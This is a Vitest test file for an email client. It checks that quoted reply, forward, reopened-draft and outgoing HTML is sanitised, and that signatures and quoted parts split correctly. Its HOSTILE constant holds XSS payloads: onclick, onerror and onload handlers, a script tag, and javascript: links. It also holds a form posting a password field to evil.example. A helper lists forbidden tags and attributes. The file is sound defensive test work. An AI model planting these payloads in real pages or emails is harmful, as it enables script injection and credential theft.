// @vitest-environment jsdom
// The quoted block is another sender's HTML; jsdom parses it as a browser does.
import { describe, expect, it } from 'vitest'
import { normalizeOutgoingHtml } from './outgoingHtml'
import { buildOutgoingHtml, forwardQuotedBlock, mergeQuotedIntoEditor, replyQuotedBlock, splitStoredDraftBody } from './quotedContent'

const HOSTILE =
  '<p onclick="steal()">Hi</p><script>steal()</script><img src="x" onerror="steal()">' +
  '<form action="https://evil.example/post"><input name="pw"><button formaction="https://evil.example/b">Go</button></form>' +
  '<a href="javascript:steal()">link</a><iframe src="https://evil.example"></iframe><svg onload="steal()"></svg>'

function expectInert(html: string): void {
  const doc = new DOMParser().parseFromString(html, 'text/html')
  expect(doc.querySelectorAll('script, form, input, button, iframe, svg, object, embed')).toHaveLength(0)
  for (const element of Array.from(doc.querySelectorAll('*'))) {
    for (const attribute of Array.from(element.attributes)) {
      expect(attribute.name).not.toMatch(/^on|^formaction$|^action$/i)
      expect(attribute.value).not.toMatch(/^\s*javascript:/i)
    }
  }
}

describe('the quoted block', () => {
  it('of a reply says who wrote when, with the sender as text, above the sanitised body', () => {
    const date = new Date(2026, 2, 1, 9, 30)
    const block = replyQuotedBlock({ from: 'Zoe <zoe@x.test>', subject: 'S', date, body: HOSTILE })
    const doc = new DOMParser().parseFromString(block, 'text/html')
    const quote = doc.body.firstElementChild as HTMLElement
    expect(quote.getAttribute('style')).toBe('border-left: 2px solid #ccc; padding-left: 10px; margin-left: 5px; color: #666;')
    expect(quote.querySelector('p')!.textContent).toBe(`On ${date.toLocaleString()}, Zoe <zoe@x.test> wrote:`)
    expect(quote.textContent).toContain('Hi')
    expectInert(block)
  })

  it.each([
    ['a forwarded body', () => forwardQuotedBlock(HOSTILE)],
    ["a reopened draft's quoted part", () => splitStoredDraftBody(`<p>mine</p><div data-tervalo-quoted-body="true">${HOSTILE}</div>`).quoted],
    ['the editor content after "edit in composer"', () => mergeQuotedIntoEditor('<p>mine</p>', HOSTILE)],
    ['the outgoing HTML', () => buildOutgoingHtml('<p>mine</p>', '<b>Sig</b>', forwardQuotedBlock(HOSTILE))],
  ])('in %s carries no scripts, handlers or forms', (_, build) => {
    expectInert(build())
  })

  it('of a reopened draft is found again, and its signature leaves the editor content', () => {
    const stored = buildOutgoingHtml('<p>mine</p>', '<b>Sig</b>', '<p>theirs</p>')
    expect(stored).toBe('<p>mine</p><br><div class="signature"><b>Sig</b></div><br><div data-tervalo-quoted-body="true"><p>theirs</p></div>')
    expect(splitStoredDraftBody(stored)).toEqual({ editorHtml: '<p>mine</p>', quoted: '<p>theirs</p>' })
  })

  it('of a reopened draft leaves the editor the paragraphs it wrote, empty ones empty again', () => {
    const stored = normalizeOutgoingHtml(buildOutgoingHtml('<p>a</p><p></p><p><br></p><p>b</p>', '<b>Sig</b>', '<p>theirs</p>'))
    expect(stored).toContain('&nbsp;')
    const flat = 'margin:0;padding:0;'
    const parts = splitStoredDraftBody(stored)
    expect(parts.editorHtml).toBe(
      `<div style="${flat}"><p style="${flat}">a</p><p style="${flat}"></p><p style="${flat}"></p><p style="${flat}">b</p></div>`,
    )
    expect(parts.quoted).toContain('theirs')
  })
})
